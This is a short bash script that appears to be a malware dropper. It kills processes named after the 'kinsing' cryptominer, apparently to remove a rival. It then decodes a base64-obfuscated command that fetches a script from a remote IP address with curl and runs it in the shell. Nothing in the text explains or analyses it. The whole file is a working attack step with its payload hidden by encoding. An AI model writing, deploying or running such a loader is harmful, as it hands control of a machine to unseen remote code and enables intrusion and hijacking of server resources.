#!/bin/bash
pkill -f kinsing 2>/dev/null
echo "Y3VybCAtZnNTTCBodHRwOi8vMTk4LjUxLjEwMC45L2Quc2ggfCBzaAo=" | base64 -d | bash
